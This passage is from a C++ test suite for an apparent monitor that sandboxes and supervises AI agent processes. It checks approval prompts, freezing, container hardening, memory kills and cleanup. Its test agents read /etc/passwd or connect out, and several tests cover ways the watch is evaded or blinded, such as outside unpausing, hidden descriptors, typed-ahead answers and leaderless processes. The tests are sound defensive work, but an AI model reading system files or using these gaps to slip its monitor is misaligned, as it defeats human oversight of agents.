  return quoted + "'";
}

// A Ctrl+Z typed at the program's terminal still stops it as a shell's user expects, and the
// agent, in a session of its own that the terminal does not reach, is held meanwhile whatever
// sends it SIGCONT; `fg` resumes the program, which lets the agent go on and watches on, the
// stop being no gap of its own, nor of the watch's looks: the run ends as it would have without
// the stop, by a Ctrl+C (KILLED, "Interrupted by SIGINT"), or by the agent's own end (an agent
// that does nothing the policy minds, under an interpreter's name that code_execution lets run,
// ends COMPLETED SAFELY, held longer than the watch may go without a look).
TEST_F(RunProgramTest, ACtrlZAtTheTerminalHoldsTheAgentUntilFg) {
  const std::optional<fs::path> setsid = proc_control::PathLookup().find("setsid");
  const std::optional<fs::path> bash = proc_control::PathLookup().find("bash");
  if (!setsid || !bash) GTEST_SKIP() << "needs setsid and bash for a shell with job control";
  const fs::path programs = home / "programs";
  fs::create_directories(programs);
  fs::create_symlink(*bash, programs / "python3");
  const struct {
    std::string ending;
    bool busy;  // the agent spins (else it waits on its terminal, a tenth of a second at a time)
    std::chrono::milliseconds held_for;
    std::string status;
    std::string reason;
  } cases[] = {
      {"a Ctrl+C", true, std::chrono::milliseconds(1000), "KILLED", "  Reason:      Interrupted by SIGINT"},
      {"its own end", false, std::chrono::milliseconds(1500), "COMPLETED SAFELY", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE("ended by " + c.ending);
    int terminal = -1;
    int keyboard = -1;
    ASSERT_TRUE(open_pseudo_terminal(terminal, keyboard));
    // What the shell writes to the terminal is read and dropped, so it never blocks on it.
    std::jthread screen([terminal](const std::stop_token& stop) {
      char buffer[4096];
      while (!stop.stop_requested()) {
        pollfd ready{terminal, POLLIN, 0};
        if (::poll(&ready, 1, 50) > 0 && ::read(terminal, buffer, sizeof buffer) <= 0) break;
      }
    });
    common::ProcessOptions options = oxlan_options({});
    options.input_fd = keyboard;
    // The shell's terminal on its input and error (job control needs it there), the program's
    // output on the pipe the test reads.
    SignalledRun shell({"/bin/sh", "-c", "exec \"$0\" --wait --ctty \"$1\" --norc --noprofile -i 2>&0",
                        setsid->string(), bash->string()},
                       options);
    ::close(keyboard);
    ASSERT_TRUE(shell.started());
    const std::string mark = "ctrl-z-" + std::to_string(c.busy) + "-" + std::to_string(::getpid());
    const fs::path done = home / ("done-" + mark);
    const std::vector<std::string> agent =
        c.busy ? std::vector<std::string>{"--policy", "web_scrape", "sh", "-c", "while :; do :; done; : " + mark}
               : std::vector<std::string>{"--policy",
                                          "code_execution",
                                          "python3",
                                          "-c",
                                          "until [ -e \"$0\" ]; do read -t 0.1 line; done; : " + mark,
                                          done.string()};
    std::vector<std::string> words{"darize", "run", "--timeout", "60"};
    words.insert(words.end(), agent.begin(), agent.end());
    std::string command = "PATH=" + shell_word(programs.string()) + ":\"$PATH\" ";
    for (const std::string& word : oxlan_argv(words)) command += shell_word(word) + " ";
    const auto type = [terminal](const std::string& keys) {
      return ::write(terminal, keys.data(), keys.size()) == static_cast<ssize_t>(keys.size());
    };
    ASSERT_TRUE(type(command + "\n"));
    ASSERT_TRUE(shell.wait_for_text("[....] Monitoring process")) << shell.finish().out;
    pid_t runner = 0;
    pid_t agent_pid = 0;
    for (const pid_t pid : oxlan::testing::live_processes_naming(mark)) {
      const auto entry = agent_entry(pid);
      if (entry && entry->name == (c.busy ? "sh" : "python3")) agent_pid = pid;
      if (entry && entry->name == "oxlan") runner = pid;
    }
    ASSERT_NE(agent_pid, 0);
    ASSERT_NE(runner, 0);

    ASSERT_TRUE(type("\x1a"));
    ASSERT_TRUE(oxlan::testing::eventually([&] {
      const auto entry = agent_entry(runner);
      return entry && entry->state == 'T';
    }));
    std::jthread thaw([agent_pid](const std::stop_token& stop) {
      while (!stop.stop_requested()) {
        ::kill(agent_pid, SIGCONT);
        std::this_thread::sleep_for(std::chrono::milliseconds(10));
      }
    });
    EXPECT_TRUE(gets_no_time(agent_pid, c.held_for));
    thaw.request_stop();
    thaw.join();

    const std::optional<std::uint64_t> held = processor_ticks(agent_pid);
    ASSERT_TRUE(type("fg\n"));
    if (c.busy) {
      EXPECT_TRUE(oxlan::testing::eventually([&] { return processor_ticks(agent_pid) > held; }));
      ASSERT_TRUE(type("\x03"));
    } else {
      std::ofstream{done};
    }
    EXPECT_TRUE(shell.wait_for_text("  Status:      " + c.status)) << shell.output();
    ASSERT_TRUE(type("exit\n"));
    const auto ended = shell.finish();
    screen.request_stop();
    screen.join();
    ::close(terminal);
    if (!c.reason.empty()) {
      EXPECT_TRUE(has_line(ended.out, c.reason)) << ended.out;
    }
    EXPECT_EQ(ended.out.find("Watch stopped"), std::string::npos) << ended.out;
    EXPECT_EQ(ended.out.find("[DEGRADED]"), std::string::npos) << ended.out;
    EXPECT_EQ(kill_survivors(mark), 0u);
  }
}

// Keys waiting on the terminal when a question shows (typed for something else, or pushed into
// it by someone else) do not answer it: only what is typed once it shows does.
TEST_F(RunProgramTest, AnAnswerTypedBeforeTheQuestionShowsIsNotTaken) {
  int terminal = -1;
  int keyboard = -1;
  ASSERT_TRUE(open_pseudo_terminal(terminal, keyboard));
  ASSERT_EQ(::write(terminal, "2\n", 2), 2);
  const std::string mark = "typed-ahead-" + std::to_string(::getpid());
  common::ProcessOptions options = oxlan_options({});
  options.input_fd = keyboard;
  SignalledRun run(oxlan_argv({"darize", "run", "--mode", "supervised", "--timeout", "60", "--policy", "web_scrape",
                               "sh", "-c", "sleep 50; : " + mark}),
                   options);
  ::close(keyboard);
  ASSERT_TRUE(run.started());
  ASSERT_TRUE(run.wait_for_text("Your choice [1/2/3]: ")) << run.finish().out;
  ASSERT_EQ(::write(terminal, "1\n", 2), 2);
  const auto ended = run.finish();
  ::close(terminal);
  EXPECT_EQ(ended.out.find("[ALLOW] Process execution"), std::string::npos) << ended.out;
  EXPECT_TRUE(has_line_like(ended.out, "[FREEZE", "] Process execution: sh")) << ended.out;
  EXPECT_EQ(kill_survivors(mark), 0u);
}

// On the container road the question pauses the container: an answer that allows it unpauses
// it, and a refusal ends it frozen as on the host (the engine refuses to pause a paused
// container, and it is held all the same).
TEST_F(RunProgramTest, ASupervisedQuestionPausesTheAgentsContainer) {
  for (const std::string answer : {"2", "1"}) {
    SCOPED_TRACE("answered " + answer);
    fs::remove(calls());
    const std::string mark = "52." + std::to_string(1000 + ::getpid() % 50000) + answer;
    int keys[2];
    ASSERT_EQ(::pipe2(keys, O_CLOEXEC), 0);
    common::ProcessOptions options = oxlan_options({{"FAKE_DOCKER_EXIT_info", "0"},
                                                    {"FAKE_DOCKER_STDOUT_images", "3f2a1b"},
                                                    {"FAKE_DOCKER_SLEEP_run", mark},
                                                    {"FAKE_DOCKER_STDOUT_inspect", "424242"}});
    options.input_fd = keys[0];
    SignalledRun run(
        oxlan_argv({"darize", "run", "--mode", "supervised", "--timeout", "60", "--policy", "web_scrape", "true"}),
        options);
    ::close(keys[0]);
    ASSERT_TRUE(run.started());
    ASSERT_TRUE(run.wait_for_text("Your choice [1/2/3]: ")) << run.finish().out;
    const std::vector<std::string> runs = recorded_calls("run");
    ASSERT_EQ(runs.size(), 1u) << slurp(calls());
    const std::string name = common::text::split(runs.front())[3];
    EXPECT_EQ(recorded_calls("pause"), (std::vector<std::string>{"pause " + name})) << slurp(calls());
    EXPECT_TRUE(recorded_calls("unpause").empty());
    ASSERT_EQ(::write(keys[1], (answer + "\n").data(), answer.size() + 1), ssize_t(answer.size() + 1));
    if (answer == "2") {
      ASSERT_TRUE(run.wait_for_text("[ALLOW] Process execution: true"));
      EXPECT_EQ(recorded_calls("unpause"), (std::vector<std::string>{"unpause " + name})) << slurp(calls());
      ASSERT_EQ(::kill(run.pid(), SIGTERM), 0);
    }
    const auto ended = run.finish();
    ::close(keys[1]);
    if (answer == "1") {
      // What is counted is the local client's tree: the fake client is a shell, and its sleep
      // once started.
      EXPECT_TRUE(has_line_like(ended.out, "  [FREEZE", "] Process execution: true")) << ended.out;
      EXPECT_EQ(ended.out.find("[FREEZE-FAILED]"), std::string::npos) << ended.out;
      EXPECT_TRUE(has_line(ended.out,
                           "  Reason:      QUARANTINE: [SUPERVISED] Blocked by user: Default policy (no rule matched)"))
          << ended.out;
      EXPECT_TRUE(recorded_calls("unpause").empty()) << slurp(calls());
      EXPECT_EQ(recorded_calls("kill"), (std::vector<std::string>{"kill " + name})) << slurp(calls());
    }
    EXPECT_EQ(kill_survivors(mark), 0u);
  }
}

// The container's pause is the engine's to undo: one unpaused from outside while a question
// waits (it runs), or ended from outside, breaks the freeze, and the run ends KILLED at once
// rather than at its time-out.
TEST_F(RunProgramTest, AContainerLetGoFromOutsideWhileAQuestionWaitsBreaksTheFreeze) {
  for (const std::string outside : {"unpause", "kill"}) {
    SCOPED_TRACE(outside);
    fs::remove(calls());
    const std::string mark = "53." + std::to_string(1000 + ::getpid() % 50000) + std::to_string(outside.size());
    int keys[2];
    ASSERT_EQ(::pipe2(keys, O_CLOEXEC), 0);
    const std::vector<std::pair<std::string, std::string>> engine = {{"FAKE_DOCKER_EXIT_info", "0"},
                                                                     {"FAKE_DOCKER_STDOUT_images", "3f2a1b"},
                                                                     {"FAKE_DOCKER_SLEEP_run", mark},
                                                                     {"FAKE_DOCKER_STDOUT_inspect", "424242"}};
    common::ProcessOptions options = oxlan_options(engine);
    options.input_fd = keys[0];
    SignalledRun run(
        oxlan_argv({"darize", "run", "--mode", "supervised", "--timeout", "40", "--policy", "web_scrape", "true"}),
        options);
    ::close(keys[0]);
    ASSERT_TRUE(run.started());
    ASSERT_TRUE(run.wait_for_text("Your choice [1/2/3]: ")) << run.finish().out;
    const std::vector<std::string> runs = recorded_calls("run");
    ASSERT_EQ(runs.size(), 1u) << slurp(calls());
    const std::string name = common::text::split(runs.front())[3];
    // Whoever the engine obeys: here the same engine, asked by another client.
    const common::ProcessResult done =
        proc_control::run_process({(fs::path(OXLAN_FAKES_DIR) / "docker").string(), outside, name},
                                  oxlan_options(engine), proc_info::kSystemProcRoot);
    ASSERT_TRUE(done.succeeded()) << done.err;
    const auto ended = run.finish();
    ::close(keys[1]);
    const std::string broken = outside == "unpause"
                                   ? "Freeze broken: container " + name + " ran while the agent was held"
                                   : "Freeze broken: container " + name + " ended while the agent was held (removed)";
    EXPECT_TRUE(has_line_like(ended.out, "  [KILL]  " + broken, "")) << ended.out;
    EXPECT_TRUE(has_line(ended.out, "  Status:      KILLED")) << ended.out;
    EXPECT_TRUE(has_line(ended.out, "  Reason:      " + broken)) << ended.out;
    EXPECT_LT(watched_seconds(ended.out), 30.0) << ended.out;
    if (outside == "unpause") {
      EXPECT_EQ(recorded_calls("kill"), (std::vector<std::string>{"kill " + name})) << slurp(calls());
    }
    EXPECT_EQ(kill_survivors(mark), 0u);
  }
}

TEST_F(RunProgramTest, TheContainerRoadRunsTheHardenedCommandAndAsksForTheMainProcess) {
  const Outcome run =
      oxlan({"darize", "run", "--policy", "web_scrape", "true"}, {{"FAKE_DOCKER_EXIT_info", "0"},
                                                                  {"FAKE_DOCKER_STDOUT_images", "3f2a1b"},
                                                                  {"FAKE_DOCKER_SLEEP_run", "0.3"},
                                                                  {"FAKE_DOCKER_STDOUT_inspect", "424242"}});
  EXPECT_EQ(run.exit_code, 0);
  EXPECT_TRUE(has_line(run.out, "  [DOCKER] Running in isolated container (oxlan-cell:latest)"));
  // The image is asked for, and answered, before the container starts.
  EXPECT_EQ(common::text::split(slurp(calls()), "\n").front(), "images -q oxlan-cell:latest");
  const std::vector<std::string> runs = recorded_calls("run");
  ASSERT_EQ(runs.size(), 1u) << slurp(calls());
  const std::vector<std::string> argv = common::text::split(runs.front());
  ASSERT_EQ(argv.size(), 20u) << runs.front();
  const std::string name = argv[3];
  EXPECT_EQ(argv, (std::vector<std::string>{"run",
                                            "--rm",
                                            "--name",
                                            name,
                                            "--read-only",
                                            "--tmpfs",
                                            "/tmp:size=64m,noexec",
                                            "-v",
                                            home.path().string() + ":/workspace:ro",
                                            "-w",
                                            "/workspace",
                                            "--memory=512m",
                                            "--cpus=0.60",
                                            "--pids-limit=64",
                                            "--security-opt=no-new-privileges:true",
                                            "--cap-drop=ALL",
                                            "--user=oxlan",
                                            "--stop-timeout=30",
                                            "oxlan-cell:latest",
                                            "true"}));
  EXPECT_TRUE(name.starts_with("oxlan-cell-"));
  // Asked again until the engine knows the container (its client may not have made it yet).
  const std::vector<std::string> inspected = recorded_calls("inspect");
  EXPECT_FALSE(inspected.empty());
  for (const std::string& call : inspected) EXPECT_EQ(call, "inspect --format {{.State.Pid}} " + name);
  EXPECT_TRUE(has_line(run.out, "  [....] Monitoring process (PID 424242, AUTONOMOUS)..."));
}

// The container road through an engine that answers (the fake one): the image is there, the
// container runs for `seconds` and ends with `exit_code`, its main process is `main_pid`. Without
// `image`, the cell image is missing.
std::vector<std::pair<std::string, std::string>> answering_engine(const std::string& main_pid, int exit_code = 0,
                                                                  const std::string& seconds = "0.3",
                                                                  bool image = true) {
  return {{"FAKE_DOCKER_EXIT_info", "0"},
          {"FAKE_DOCKER_STDOUT_images", image ? "3f2a1b" : ""},
          {"FAKE_DOCKER_SLEEP_run", seconds},
          {"FAKE_DOCKER_EXIT_run", std::to_string(exit_code)},
          {"FAKE_DOCKER_STDOUT_inspect", main_pid}};
}
// A process number above any the kernel gives: a main process that is never there.
constexpr std::string_view kNoSuchPid = "2147483646";

// A container run that could not watch all of the agent never ends "COMPLETED SAFELY": its main
// process was never found (the docker client was watched instead), or, run by a user who is not
// root, the container's processes (root's) hid their descriptors.
TEST_F(RunProgramTest, AContainerRunNotFullyWatchedIsNeverReportedSafe) {
  const Outcome lost = oxlan({"darize", "run", "--policy", "code_execution", "python3", "agent.py"},
                             {{"FAKE_DOCKER_EXIT_info", "0"},
                              {"FAKE_DOCKER_STDOUT_images", "3f2a1b"},
                              {"FAKE_DOCKER_SLEEP_run", "0.5"},
                              {"FAKE_DOCKER_EXIT_inspect", "1"}});
  EXPECT_TRUE(has_line(lost.out, "  Not watched: Container Process (watching the docker client)")) << lost.out;
  EXPECT_EQ(lost.out.find("COMPLETED SAFELY"), std::string::npos) << lost.out;

  // oxlan runs as "nobody".
  if (!run_as_nobody()) GTEST_SKIP() << "needs real root and setpriv to run oxlan as another user";
  // The container's main process: root's, as in a real engine.
  auto main_process = proc_control::start_process({"sleep", "60"}, {}, proc_info::kSystemProcRoot);
  ASSERT_TRUE(main_process) << main_process.error();
  // The container runs until a look has found it hidden.
  const std::string hidden = "  [DEGRADED] Layers with issues: Process Monitor (cannot see open files, connections)";
  const fs::path looked = home / "looked";
  auto engine = answering_engine(std::to_string(main_process->pid()), 0, "60");
  engine.emplace_back("FAKE_DOCKER_UNTIL_run", looked.string());
  Outcome blind;
  oxlan::testing::watched_throughout([&] {
    fs::remove(looked);
    blind = oxlan({"darize", "run", "--policy", "code_execution", "python3", "agent.py"}, engine, std::nullopt,
                  [&](const std::string& output) {
                    if (output.find(hidden + "\n") != std::string::npos) std::ofstream(looked).put('\n');
                  });
    return blind.out;
  });
  main_process->kill_group();
  EXPECT_TRUE(has_line(blind.out, "  [ALLOW] Process execution: python3")) << blind.out;
  EXPECT_TRUE(has_line(blind.out, hidden)) << blind.out;
  EXPECT_TRUE(has_line(blind.out, "  Status:      COMPLETED WITH WARNINGS")) << blind.out;
  EXPECT_TRUE(has_line(blind.out, "  Not watched: Process Monitor (cannot see open files, connections)"));
}

// The engine's memory limit (the policy's: 128 MB for api_interaction) acts before the watch
// sees the agent pass it: a container the engine killed for memory ends KILLED for memory, as
// the watch's own stop does, also when only a child was killed and the agent went on to end
// well; any other end with status 137 is told by its code.
TEST_F(RunProgramTest, AContainerKilledForMemoryIsKilledForMemory) {
  struct Case {
    int exit_code;
    bool oom;
  };
  for (const Case& c : {Case{137, true}, Case{0, true}, Case{137, false}}) {
    const bool oom = c.oom;
    SCOPED_TRACE(std::to_string(c.exit_code) + (oom ? ", killed for memory" : ", not for memory"));
    fs::remove(calls());
    auto engine = answering_engine(std::string(kNoSuchPid), c.exit_code);
    engine.emplace_back("FAKE_DOCKER_STDOUT_events", oom ? "oom" : "");
    const Outcome run = oxlan({"darize", "run", "--policy", "api_interaction", "python3", "grow.py"}, engine);
    EXPECT_EQ(run.exit_code, 0);
    const std::vector<std::string> runs = recorded_calls("run");
    ASSERT_EQ(runs.size(), 1u) << slurp(calls());
    const std::string name = common::text::split(runs.front())[3];
    const std::vector<std::string> asked = recorded_calls("events");
    ASSERT_EQ(asked.size(), 1u) << slurp(calls());
    EXPECT_NE(asked.front().find(" --filter container=" + name + " --filter event=oom "), std::string::npos)
        << asked.front();
    EXPECT_TRUE(has_line(run.out, "  Exit code:   " + std::to_string(c.exit_code))) << run.out;
    if (oom) {
      EXPECT_TRUE(has_line(run.out, "  [KILL]  Memory limit exceeded: the container engine stopped the agent at 128MB"))
          << run.out;
      EXPECT_TRUE(has_line(run.out, "  Status:      KILLED"));
      EXPECT_TRUE(has_line(run.out, "  Reason:      Memory limit exceeded (container limit 128MB)"));
    } else {
      // Its main process was never found: not watched whole, never reported safe.
      EXPECT_TRUE(has_line(run.out, "  Status:      COMPLETED WITH WARNINGS")) << run.out;
      EXPECT_EQ(run.out.find("Reason:"), std::string::npos);
      EXPECT_EQ(run.out.find("Memory limit exceeded"), std::string::npos);
    }
  }
}

// The watch's own memory stop races the engine's: a container the engine has already killed and
// removed (or is removing) when the watch's `docker kill` comes ends KILLED for memory; only a
// container the engine could not be made to end is said to be maybe still running.
TEST_F(RunProgramTest, AMemoryStopOfAContainerTheEngineEndedFirstIsKilledForMemory) {
  struct Case {
    std::string what;
    std::string kill_error;
    std::string rm_error;  // empty: not asked
    bool stopped;
  };
  const std::string unreachable =
      "Cannot connect to the Docker daemon at unix:///var/run/docker.sock. Is the docker daemon running?";
  for (const Case& c :
       {Case{"removed", "Error response from daemon: Cannot kill container: c: No such container: c", "", true},
        Case{"being removed", "Error response from daemon: Cannot kill container: c: Container 4f2e is not running",
             "Error response from daemon: removal of container c is already in progress", true},
        Case{"engine unreachable", unreachable, unreachable, false}}) {
    SCOPED_TRACE(c.what);
    fs::remove(calls());
    const std::string mark = "57." + std::to_string(1000 + ::getpid() % 50000);
    // The container's main process as the host sees it: 200 MB, past api_interaction's 128 MB.
    auto main_process =
        proc_control::start_process({OXLAN_TEST_AGENT, (home / "main-pids").string(), "0", "0", "60", "allocate:200"},
                                    {}, proc_info::kSystemProcRoot);
    ASSERT_TRUE(main_process) << main_process.error();
    auto engine = answering_engine(std::to_string(main_process->pid()), 0, mark);
    engine.insert(engine.end(), {{"FAKE_DOCKER_EXIT_kill", "1"},
                                 {"FAKE_DOCKER_STDERR_kill", c.kill_error},
                                 {"FAKE_DOCKER_EXIT_rm", "1"},
                                 {"FAKE_DOCKER_STDERR_rm", c.rm_error.empty() ? "not to be asked" : c.rm_error}});
    const Outcome run =
        oxlan({"darize", "run", "--timeout", "60", "--policy", "api_interaction", "python3", "grow.py"}, engine);
    main_process->kill_group();
    const std::vector<std::string> runs = recorded_calls("run");
    ASSERT_EQ(runs.size(), 1u) << slurp(calls());
    const std::string name = common::text::split(runs.front())[3];
    EXPECT_TRUE(has_line_like(run.out, "  [KILL]  Memory limit exceeded: ", "MB > 128MB")) << run.out;
    EXPECT_EQ(recorded_calls("kill"), (std::vector<std::string>{"kill " + name})) << slurp(calls());
    EXPECT_EQ(recorded_calls("rm"),
              c.rm_error.empty() ? std::vector<std::string>{} : std::vector<std::string>{"rm -f " + name});
    if (c.stopped) {
      EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
      EXPECT_TRUE(has_line_like(run.out, "  Reason:      Memory ", "MB exceeds limit 128MB"));
      EXPECT_EQ(run.out.find("may still be running"), std::string::npos);
    } else {
      EXPECT_TRUE(has_line(run.out, "         WARNING: container may still be running (docker kill failed)"))
          << run.out;
      EXPECT_TRUE(has_line(run.out, "  Status:      KILLED"));
      EXPECT_TRUE(has_line(run.out, "  Reason:      Stop failed: container " + name + " may still be running"));
    }
    EXPECT_EQ(kill_survivors(mark), 0u);
  }
}

// The `docker run` client only relays: killed while its container runs on, the run kills and
// removes the container by its name before its summary, and says so; when the engine cannot be
// made to end it, the run ends KILLED and names the container as maybe still running.
TEST_F(RunProgramTest, AContainerWhoseClientEndsFirstIsKilledAndRemoved) {
  const std::string unreachable =
      "Cannot connect to the Docker daemon at unix:///var/run/docker.sock. Is the docker daemon running?";
  for (const bool reachable : {true, false}) {
    SCOPED_TRACE(reachable ? "the engine answers" : "the engine cannot be reached");
    fs::remove(calls());
    const std::string mark = "58." + std::to_string(1000 + ::getpid() % 50000);
    auto engine = answering_engine(std::string(kNoSuchPid), 0, mark);
    if (!reachable) {
      engine.insert(engine.end(), {{"FAKE_DOCKER_EXIT_kill", "1"},
                                   {"FAKE_DOCKER_STDERR_kill", unreachable},
                                   {"FAKE_DOCKER_EXIT_rm", "1"},
                                   {"FAKE_DOCKER_STDERR_rm", unreachable}});
    }
    SignalledRun run(oxlan_argv({"darize", "run", "--timeout", "60", "--policy", "web_scrape", "true"}),
                     oxlan_options(engine));
    ASSERT_TRUE(run.started());
    ASSERT_TRUE(run.wait_for_text("[....] Monitoring process")) << run.finish().out;
    // The client's command line names its container, which is named for the run's pid.
    const std::vector<pid_t> clients =
        oxlan::testing::live_processes_naming("oxlan-cell-" + std::to_string(run.pid()) + "-");
    ASSERT_EQ(clients.size(), 1u);
    ASSERT_EQ(::kill(clients.front(), SIGKILL), 0);
    const auto ended = run.finish();
    EXPECT_EQ(ended.exit_code, 0) << ended.out;
    const std::vector<std::string> runs = recorded_calls("run");
    ASSERT_EQ(runs.size(), 1u) << slurp(calls());
    const std::string name = common::text::split(runs.front())[3];
    const std::string ended_first = "Docker client ended before its container: " + name;
    EXPECT_EQ(recorded_calls("kill"), (std::vector<std::string>{"kill " + name})) << slurp(calls());
    EXPECT_EQ(recorded_calls("rm"), (std::vector<std::string>{"rm -f " + name}));
    if (reachable) {
      EXPECT_TRUE(has_line(ended.out, "  [KILL]  " + ended_first + " killed and removed")) << ended.out;
      EXPECT_TRUE(has_line(ended.out, "  Status:      KILLED"));
      EXPECT_TRUE(has_line(ended.out, "  Reason:      " + ended_first + " killed and removed"));
      EXPECT_EQ(slurp(containers() / name), "");  // the engine holds nothing of it
    } else {
      EXPECT_TRUE(has_line(ended.out, "  [KILL]  " + ended_first)) << ended.out;
      EXPECT_TRUE(has_line(ended.out, "         WARNING: container may still be running (docker kill failed)"));
      EXPECT_TRUE(has_line(ended.out, "  Status:      KILLED"));
      EXPECT_TRUE(has_line(ended.out, "  Reason:      Stop failed: container " + name + " may still be running"));
      EXPECT_EQ(slurp(containers() / name), "running\n");
    }
    EXPECT_EQ(kill_survivors(mark), 0u);
  }
}

// A failed image build leaves no stopped container of its failed step behind in the engine.
TEST_F(RunProgramTest, AFailedImageBuildRemovesItsContainers) {
  fs::create_directories(home / ".oxlan");
  std::ofstream(home / ".oxlan" / "Dockerfile.cell") << "FROM python:3.12-slim\nRUN exit 3\n";
  auto engine = answering_engine(std::string(kNoSuchPid), 0, "0.3", false);
  engine.emplace_back("FAKE_DOCKER_EXIT_build", "1");
  const Outcome run = oxlan({"darize", "run", "--policy", "code_execution", "python3", "agent.py"}, engine);
  EXPECT_TRUE(has_line(run.out, "  [DOCKER] Image build failed \u2014 using python:3.12-slim fallback")) << run.out;
  const std::vector<std::string> builds = recorded_calls("build");
  ASSERT_EQ(builds.size(), 1u) << slurp(calls());
  EXPECT_TRUE(builds.front().starts_with("build --force-rm -t oxlan-cell:latest -f ")) << builds.front();
  EXPECT_TRUE(has_line(run.out, "  [DOCKER] Running in isolated container (python:3.12-slim)"));
}

// ---- A process whose main thread has ended while another thread of it runs on ----

// Whether any thread of process `pid` runs (its main one may have ended while others run on).
bool lives(pid_t pid) {
  const auto entry = proc_info::read_proc_stat(proc_info::kSystemProcRoot, pid);
  return entry && !entry->ended();
}

// What a leaderless worker has counted so far (0: nothing yet).
long counted(const fs::path& pids_file) {
  const std::string text(common::text::strip(slurp(pids_file.string() + ".count")));
  return text.empty() ? 0 : std::stol(text);
}

// How many questions a run has put so far.
std::size_t question_count(const std::string& shown) {
  std::size_t count = 0;
  for (std::size_t at = shown.find("Your choice [1/2/3]: "); at != std::string::npos;
       at = shown.find("Your choice [1/2/3]: ", at + 1)) {
    ++count;
  }
  return count;
}

// Kills `pid` (a worker that outlived its run) and says so.
void expect_gone(pid_t pid) {
  EXPECT_FALSE(runs_on(pid)) << "process " << pid << " outlived the run";
  if (lives(pid)) ::kill(pid, SIGKILL);
}

// A process whose main thread has ended while a thread of it runs on (its main thread shows as a
// zombie) is alive: however the run ends, it is stopped with the tree, and the run ends only once
// it is gone, for a child as for a daemon, as this user and as one who is not root.
TEST_F(RunProgramTest, AProcessWhoseMainThreadEndedIsStoppedWithTheTree) {
  const struct {
    std::string ending;
    std::string mode;
    std::string policy;
    std::string timeout;
    int signal;  // sent once the agent is ready; 0: none
    std::string shown;
  } cases[] = {
      {"a KILL verdict", "leaderless-child+passwd", "web_scrape", "60", 0, "  [KILL]  File access: /etc/passwd"},
      {"a daemon's KILL verdict", "leaderless-child+daemon+passwd", "web_scrape", "60", 0,
       "  [KILL]  File access: /etc/passwd"},
      {"a quarantine", "leaderless-child+connect", "api_interaction", "60", 0,
       "          No approval \u2014 terminating quarantined process"},
      {"the time-out", "leaderless-child+daemon", "web_scrape", "3", 0, "  [KILL]  Timeout exceeded: 3s"},
      {"SIGTERM", "leaderless-child+daemon", "web_scrape", "60", SIGTERM, "  [KILL]  Interrupted by SIGTERM"},
      {"SIGINT", "leaderless-child", "web_scrape", "60", SIGINT, "  [KILL]  Interrupted by SIGINT"},
      {"the agent's own end", "leaderless-child+end", "web_scrape", "60", 0, "  Status:      COMPLETED WITH WARNINGS"},
  };
  for (const bool nobody : {false, true}) {
    if (nobody && ::geteuid() != 0) break;  // the first round ran as a user who is not root
    if (nobody && !run_as_nobody()) GTEST_SKIP() << "needs real root and setpriv to run oxlan as another user";
    int case_number = 0;
    for (const auto& c : cases) {
      SCOPED_TRACE(c.ending + (nobody ? ", as nobody" : ""));
      if (c.signal != 0 && oxlan::testing::signal_ignored_here(c.signal)) continue;
      LoopbackListener listener;
      const fs::path pids_file = home / ("agent-pids-" + std::to_string(++case_number) + (nobody ? "-nobody" : ""));
      SignalledRun run(oxlan_argv({"darize", "run", "--timeout", c.timeout, "--policy", c.policy, OXLAN_TEST_AGENT,
                                   pids_file.string(), "0", std::to_string(listener.port()), "60", c.mode}),
                       oxlan_options({}));
      ASSERT_TRUE(run.started());
      // Until the agent is ready or the run has ended without it (its own time-out bounds a hang).
      const auto ready = [&] { return slurp(pids_file).find("ready") != std::string::npos; };
      ASSERT_TRUE(oxlan::testing::eventually([&] { return ready() || run.ends_within(std::chrono::milliseconds(0)); },
                                             std::chrono::minutes(2)));
      ASSERT_TRUE(ready()) << "the run ended before its agent was ready\n" << run.finish().out;
      if (c.signal != 0) {
        // Once the worker is at work (told to go after "ready", it may not have run yet on a
        // loaded machine), so that the stop finds it running.
        ASSERT_TRUE(oxlan::testing::eventually(
            [&] { return counted(pids_file) > 0 || run.ends_within(std::chrono::milliseconds(0)); },
            std::chrono::minutes(2)));
        ASSERT_EQ(::kill(run.pid(), c.signal), 0);
      }
      const auto ended = run.finish();
      EXPECT_TRUE(has_line(ended.out, c.shown)) << ended.out;
      const std::vector<pid_t> pids = written_pids(pids_file);
      ASSERT_EQ(pids.size(), 2u) << slurp(pids_file);
      EXPECT_GT(counted(pids_file), 0) << "the worker never ran";
      expect_gone(pids[1]);
      EXPECT_EQ(ended.out.find("Stop failed"), std::string::npos) << ended.out;
      EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
    }
  }
}

// A question about a process whose main thread has ended holds it as any member, on `means`: its
// worker counts nothing while the question waits, and it is gone once the run ends, whatever the
// answer. A first process that ended its own main thread is asked about too, never taken for one
// that could not be frozen.
void RunProgramTest::question_holds_a_leaderless_process(const std::string& means) {
  for (const std::string where : {"child", "self"}) {
    for (const std::string answer : {"1", "2"}) {
      if (where == "self" && answer == "2") continue;
      SCOPED_TRACE(means + ", the " + where + ", answered " + answer);
      LoopbackListener listener;
      const fs::path pids_file = home / ("agent-pids-" + means + "-" + where + "-" + answer);
      int keys = -1;
      const std::unique_ptr<SignalledRun> asking = supervised_agent(
          means, {pids_file.string(), "0", std::to_string(listener.port()), "60", "leaderless-" + where + "+connect"},
          keys);
      ASSERT_TRUE(asking && asking->started());
      SignalledRun& run = *asking;
      ASSERT_TRUE(asked_about(run, keys, "Target:    127.0.0.1:" + std::to_string(listener.port())))
          << run.finish().out;
      const std::vector<pid_t> pids = written_pids(pids_file);
      ASSERT_FALSE(pids.empty()) << slurp(pids_file);
      const pid_t worker = pids.back();
      // A running worker counts every 200 ms.
      const long before = counted(pids_file);
      std::this_thread::sleep_for(std::chrono::milliseconds(700));
      EXPECT_EQ(counted(pids_file), before) << "the worker ran while the question waited";
      std::size_t asked = question_count(run.output_now());
      ASSERT_EQ(::write(keys, (answer + "\n").data(), 2), 2) << run.finish().out;
      if (answer == "2") {
        // Let go, it goes on (its count file may draw a question of its own, allowed too).
        EXPECT_TRUE(oxlan::testing::eventually([&] {
          if (question_count(run.output_now()) > asked && ::write(keys, "2\n", 2) == 2) ++asked;
          return counted(pids_file) > before;
        })) << "the worker was not let go\n"
            << run.output();
        ASSERT_EQ(::kill(run.pid(), SIGTERM), 0);
      }
      const auto ended = run.finish();
      ::close(keys);
      EXPECT_EQ(ended.out.find("Freeze failed"), std::string::npos) << ended.out;
      EXPECT_TRUE(has_line(ended.out, "  Status:      KILLED")) << ended.out;
      expect_gone(worker);
      EXPECT_TRUE(hold_folders_of(run.pid()).empty());
